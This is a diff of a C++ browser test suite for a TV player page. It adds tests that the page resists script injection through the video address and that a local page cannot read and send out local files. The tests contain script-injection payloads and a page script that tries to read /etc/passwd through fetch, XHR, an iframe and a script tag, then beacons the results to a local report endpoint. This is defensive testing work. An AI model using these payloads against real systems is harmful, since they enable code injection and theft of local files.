@@ -7,7 +7,10 @@
 #include <cstdlib>
 #include <filesystem>
 #include <fstream>
+#include <algorithm>
 #include <functional>
+#include <mutex>
+#include <vector>
 #include <thread>
 
 #include "demo/demo_sites.h"
@@ -51,6 +54,13 @@ class MediaServer {
       res.set_header("Access-Control-Allow-Origin", "*");
       res.set_content("this is not a subtitle file\n1\nno timing here\n", "application/x-subrip");
     });
+    // What a page managed to send out: the "d" value of every report.
+    server_.Get("/report", [this](const httplib::Request& req, httplib::Response& res) {
+      std::lock_guard<std::mutex> lock(reportsMutex_);
+      reports_.push_back(req.get_param_value("d"));
+      res.set_header("Access-Control-Allow-Origin", "*");
+      res.set_content("ok", "text/plain");
+    });
     port_ = server_.bind_to_any_port("127.0.0.1");
     thread_ = std::thread([this] { server_.listen_after_bind(); });
     // The socket listens from bind on; connections wait for the accept loop.
@@ -62,8 +72,14 @@ class MediaServer {
   std::string Url(const std::string& path) const {
     return "http://127.0.0.1:" + std::to_string(port_) + path;
   }
+  std::vector<std::string> Reports() {
+    std::lock_guard<std::mutex> lock(reportsMutex_);
+    return reports_;
+  }
 
  private:
+  std::mutex reportsMutex_;
+  std::vector<std::string> reports_;
   httplib::Server server_;
   int port_ = 0;
   std::thread thread_;
@@ -95,6 +111,7 @@ class PlayerPageTest : public testing::Test {
   }
 
   void SetUp() override {
+    browser_.SetLocalFiles(PlayerPageLocalFiles());
     browser_.resize(800, 600);
     browser_.show();
   }
@@ -194,18 +211,49 @@ TEST_F(PlayerPageTest, UnplayableAddressShowsThePlayersMessage) {
   }
 }
 
-TEST_F(PlayerPageTest, QuoteInTheFileAddressBreaksOnlyThatPage) {
-  WriteTVPlayerPage(server_->Url("/media/river.webm") + "\"x", "");
-  ShowPlayerPage(browser_, "buffertv");
-  QTest::qWait(500);
-  EXPECT_EQ(browser_.RunScript("document.getElementById('container_wrapper') ? 'player' : 'none'"), "none");
-  EXPECT_EQ(browser_.Document().BodyStyle("backgroundColor"), "");
-  EXPECT_EQ(browser_.RunScript("getComputedStyle(document.body).backgroundColor"), "rgb(0, 0, 0)");
+// A video page that puts a quote or "</script>" into its video address must
+// not run script in the player page: the value stays one string, the player
+// gets it whole, and the page's title is untouched.
+TEST_F(PlayerPageTest, HostileFileAddressRunsNoScript) {
+  const std::string river = server_->Url("/media/river.webm");
+  for (const std::string tail :
+       {"?abc\"});document.title=\"INJECTED\";({\"a\":\".360.mp4",
+        "?a</script><script>document.title='INJECTED'</script>", "?a\r\ndocument.title='INJECTED'//"}) {
+    SCOPED_TRACE(tail);
+    WriteTVPlayerPage(river + tail, "");
+    ShowPlayerPage(browser_, "buffertv");
+    // The player gets the whole value as its file address, injected text included.
+    ASSERT_TRUE(WaitFor([&] { return Video("decodeURIComponent(v.src)").find("INJECTED") != std::string::npos; }));
+    EXPECT_EQ(browser_.RunScript("document.title"), "");
+  }
+}
 
-  // The next page plays as usual.
-  WriteTVPlayerPage(server_->Url("/media/river.webm"), "");
+// A local page in the display may read no local file: a page script that
+// tries every way to read one and send it out sends nothing of it.
+TEST_F(PlayerPageTest, PageScriptCannotReadLocalFiles) {
+  const std::string report = server_->Url("/report?d=");
+  const std::string page =
+      "<html><body><iframe id=f src=\"file:///etc/passwd\"></iframe><script>\n"
+      "var send = function (what) { new Image().src = '" + report + "' + encodeURIComponent(what); };\n"
+      "send('alive');\n"
+      "fetch('file:///etc/passwd').then(function (r) { return r.text(); })"
+      ".then(function (t) { send('fetch:' + t); }, function () {});\n"
+      "try { var x = new XMLHttpRequest(); x.open('GET', 'file:///etc/passwd', false); x.send();"
+      " send('xhr:' + x.responseText); } catch (e) {}\n"
+      "document.getElementById('f').onload = function () {"
+      " try { send('frame:' + this.contentDocument.body.innerText); } catch (e) {} };\n"
+      "var s = document.createElement('script'); s.src = 'file:///etc/passwd'; document.body.appendChild(s);\n"
+      "setTimeout(function () { send('done'); }, 1500);\n"
+      "</script></body></html>";
+  WriteBufferFile("buffertv", page);
   ShowPlayerPage(browser_, "buffertv");
-  EXPECT_TRUE(Plays());
+  ASSERT_TRUE(WaitFor([&] {
+    const auto r = server_->Reports();
+    return std::find(r.begin(), r.end(), "done") != r.end();
+  }));
+  for (const std::string& sent : server_->Reports()) EXPECT_EQ(sent.find("root:"), std::string::npos) << sent;
+  const auto r = server_->Reports();
+  EXPECT_NE(std::find(r.begin(), r.end(), "alive"), r.end());
 }
 
 }  // namespace
